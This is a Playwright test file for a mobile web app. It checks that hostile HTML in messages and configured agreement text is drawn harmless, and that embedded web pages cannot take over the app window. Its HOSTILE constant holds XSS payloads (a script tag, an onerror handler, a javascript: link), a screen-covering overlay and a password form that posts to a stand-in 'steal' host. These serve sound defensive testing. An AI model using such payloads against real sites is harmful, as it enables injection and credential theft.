// Hostile server HTML against the local server: a message and a configured text that try to cover
// the app, leave it, submit a form or run code are drawn harmless; their links open inside the
// app and back returns to the text; a site that never loads leaves the browser as a way out.
import { test } from 'node:test'
import assert from 'node:assert/strict'
import type { Page } from 'playwright-core'
import { DEMO_MOBILE, devApi, openPage, settle, shot, startStack } from './lib'

const SITE = 'https://rules.kelvara-demo.test/activity?from=app&x=1'
const SLOW_SITE = 'https://slow.kelvara-demo.test/never'

const HOSTILE = [
  '<div style="position:fixed;inset:0;z-index:99999;background:rgba(250,70,48,0.35)">盖住整个应用的层</div>',
  '<p style="position:sticky;top:0;z-index:9999;color:#fa4630;font-weight:bold">返现规则已更新</p>',
  `<p>详见<a href="${SITE.replace(/&/g, '&amp;')}">活动规则</a>，或<a href="/pages/user/spread">去推广中心</a>。</p>`,
  '<form action="https://evil.kelvara-demo.test/steal"><input name="pw" placeholder="输入密码"><button>提交</button></form>',
  '<iframe src="https://evil.kelvara-demo.test/"></iframe>',
  '<a href="javascript:window.__ran=1">坏链接</a><img src="x" onerror="window.__ran=1"><script>window.__ran=1</script>',
  '<table border="1"><tr><th>档位</th><th>返现</th></tr><tr><td>满20</td><td>5元</td></tr></table>',
].join('')

/** Waits for the hostile text drawn on the page in front. */
const textShown = (page: Page) => page.locator('.kit-page:visible .f-rich-text').getByText('返现规则已更新').waitFor()

/** A link of the text on the page in front. */
const link = (page: Page, name: string) => page.locator('.kit-page:visible .f-rich-text a', { hasText: name })

/** Nothing in the text may be taken out of the flow, and the point at the top left is the page's own bar. */
async function assertContained(page: Page, bar: string) {
  // a page still sliding in or out is not what stands on screen
  await page.waitForFunction(() => document.getAnimations().every((a) => a.playState !== 'running'))
  const found = await page.evaluate((barSelector) => {
    const body = [...document.querySelectorAll<HTMLElement>('.f-rich-text')].find((el) => el.offsetParent !== null)
    if (!body) return { drawn: false }
    const escaped = [...body.querySelectorAll<HTMLElement>('*')].filter((el) => ['fixed', 'absolute', 'sticky'].includes(getComputedStyle(el).position))
    const hit = document.elementFromPoint(20, 22)
    return {
      drawn: true,
      text: body.textContent ?? '',
      escaped: escaped.length,
      active: body.querySelectorAll('form, input, button, iframe, script, [onerror]').length,
      barOnTop: !!hit?.closest(barSelector),
      hit: hit ? `${hit.tagName}.${hit.className}` : '',
      ran: (window as unknown as { __ran?: number }).__ran ?? 0,
    }
  }, bar)
  assert.equal(found.drawn, true)
  assert.match(found.text ?? '', /返现规则已更新/)
  assert.deepEqual({ escaped: found.escaped, active: found.active, barOnTop: found.barOnTop, ran: found.ran }, { escaped: 0, active: 0, barOnTop: true, ran: 0 }, found.hit)
}

test('hostile rich text cannot take over the app, and its links stay inside it', async () => {
  const stack = await startStack()
  const api = devApi(stack.baseURL)
  const user = await api.loginApi(DEMO_MOBILE)
  const sent = await api.msg(DEMO_MOBILE, 'system', '返现规则更新', HOSTILE)
  const { page, context, errors } = await openPage(stack.baseURL, '')
  // the outside site, as a frame would get it; nothing here reaches the internet
  await context.route(`${SITE.split('?')[0]}**`, (route) =>
    route.fulfill({
      contentType: 'text/html; charset=utf-8',
      body:
        '<!doctype html><meta name="viewport" content="width=device-width"><h1 style="font-family:sans-serif">活动规则页</h1><p>外部网站的内容</p>' +
        `<p><a id="out" href="${SITE}#taken" target="_top">整页跳转</a></p>` +
        `<button id="bust" onclick="try { top.location.href = '${SITE}#busted' } catch (e) {}">脚本跳转</button>`,
    }),
  )
  try {
    // the message opened as by someone logged in on an earlier visit (a new document, so the store is read afresh)
    // (set from the page, not by an init script: that would run inside the outside site's frame too)
    await page.evaluate((u) => {
      localStorage.setItem('token', JSON.stringify(u.token))
      localStorage.setItem('userInfo', JSON.stringify(u))
    }, user)
    await page.goto(`${stack.baseURL}/?from=msg#/pages/message/index?type=system`)
    await page.locator('.msg-item:visible', { hasText: '返现规则更新' }).getByText('查看详情').click()
    await textShown(page)
    await settle(page)
    await assertContained(page, '.van-nav-bar')
    await shot(page, 'richtext-01-hostile-message')

    // the list's summary line is the body's plain text, without the script
    const list = await api.post('addons/kelvara/msg/index', { page: 1, type: 'system' }, user.token)
    const desc: string = list.data.data.find((m: { id: number }) => m.id === sent.data.id).desc
    assert.ok(desc.startsWith('盖住整个应用的层 返现规则已更新'), desc)
    assert.ok(!desc.includes('__ran'), desc)

    // the back arrow is not covered: it leaves the details for the list
    await page.locator('.kit-page:visible .van-nav-bar__left').click()
    await page.waitForFunction(() => location.hash.includes('pages/message/index'))
    await page.locator('.msg-item:visible', { hasText: '返现规则更新' }).getByText('查看详情').click()
    await textShown(page)

    // a web link opens the web page inside the app with the whole address
    const origin = new URL(page.url()).origin
    await link(page, '活动规则').click()
    await page.waitForFunction(() => location.hash.includes('pages/common/web'))
    const frame = page.locator('iframe.web-page__view')
    assert.equal(await frame.getAttribute('src'), SITE)
    await page.frameLocator('iframe.web-page__view').getByText('活动规则页').waitFor()
    assert.equal(new URL(page.url()).origin, origin)
    await page.getByText('浏览器打开').waitFor()
    await shot(page, 'richtext-02-link-in-web-page')
    // the site cannot take the app's window, by a link or by a script, even on a tap
    const site = page.frameLocator('iframe.web-page__view')
    const refused = () => page.waitForEvent('console', (msg) => /sandboxed/.test(msg.text()) && /navigat/i.test(msg.text()))
    for (const way of ['#out', '#bust']) {
      const told = refused()
      await site.locator(way).click()
      await told
    }
    assert.equal(new URL(page.url()).origin, origin)
    assert.match(page.url(), /pages\/common\/web/)
    await page.frameLocator('iframe.web-page__view').getByText('活动规则页').waitFor()
    // back returns to the text, the app not reloaded
    await page.locator('.kit-page__bar .van-nav-bar__left').click()
    await textShown(page)
    assert.match(page.url(), /pages\/message\/details/)
    await assertContained(page, '.van-nav-bar')

    // a link to a page of the app goes through the guard: logged in, straight there
    await link(page, '去推广中心').click()
    await page.waitForFunction(() => location.hash.includes('pages/user/spread'))
    await page.goBack()
    await textShown(page)
    // another scheme does nothing
    await link(page, '坏链接').click()
    await settle(page)
    assert.match(page.url(), /pages\/message\/details/)
    assert.equal(await page.evaluate(() => (window as unknown as { __ran?: number }).__ran ?? 0), 0)

    assert.deepEqual(errors.filter((e) => !e.includes('kelvara-demo.test')), [])
  } catch (err) {
    await shot(page, 'richtext-failure')
    throw err
  } finally {
    await stack.close()
  }
})

test('the same hostile text as a configured rich text, read by a guest', async () => {
  const stack = await startStack()
  const { page, context, errors } = await openPage(stack.baseURL, '')
  // the configuration as a careless operator left it
  await context.route('**/addons/kelvara/open/config', async (route) => {
    const res = await route.fetch()
    const body = await res.json()
    body.data.agreement = HOSTILE
    await route.fulfill({ response: res, json: body })
  })
  try {
    // a new document, so the launch asks for the configuration again
    await page.goto(`${stack.baseURL}/?from=cfg#/pages/common/html?type=agreement&name=${encodeURIComponent('用户协议')}`)
    await textShown(page)
    await settle(page)
    await assertContained(page, '.van-nav-bar')
    await shot(page, 'richtext-03-hostile-configured-text')

    // a page that needs a login asks for one first
    await link(page, '去推广中心').click()
    await page.getByText('请先登录体验更多功能').waitFor()
    await shot(page, 'richtext-04-guard-asks-login')
    await page.getByText('暂不登录').click()
    await page.getByText('请先登录体验更多功能').waitFor({ state: 'hidden' })
    assert.match(page.url(), /pages\/common\/html/)
    assert.deepEqual(errors.filter((e) => !e.includes('kelvara-demo.test')), [])
  } catch (err) {
    await shot(page, 'richtext-failure-config')
    throw err
  } finally {
    await stack.close()
  }
})

test('a site that never loads in the frame leaves the browser as the way out', async () => {
  const stack = await startStack()
  const { page, context } = await openPage(stack.baseURL, '')
  // the site never answers the frame; the browser's own tab gets it
  await context.route(`${SLOW_SITE}**`, (route) => {
    let inFrame = false
    try {
      inFrame = !!route.request().frame().parentFrame()
    } catch {
      // a new tab's first request comes before its frame exists
    }
    if (inFrame) return
    void route.fulfill({ contentType: 'text/html; charset=utf-8', body: '<h1>在浏览器中打开的网站</h1>' })
  })
  try {
    await page.clock.install()
    await page.goto(`${stack.baseURL}/#/pages/common/web?url=${encodeURIComponent(SLOW_SITE)}`)
    await page.locator('iframe.web-page__view').waitFor({ state: 'attached' })
    await page.clock.runFor(16000)
    await page.getByText('网页暂时无法在应用内打开').waitFor()
    await shot(page, 'richtext-05-web-page-way-out')
    const [tab] = await Promise.all([context.waitForEvent('page'), page.getByText('在浏览器中打开').click()])
    await tab.getByText('在浏览器中打开的网站').waitFor()
    assert.equal(tab.url(), SLOW_SITE)
    await tab.close()
  } catch (err) {
    await shot(page, 'richtext-failure-web')
    throw err
  } finally {
    await stack.close()
  }
})
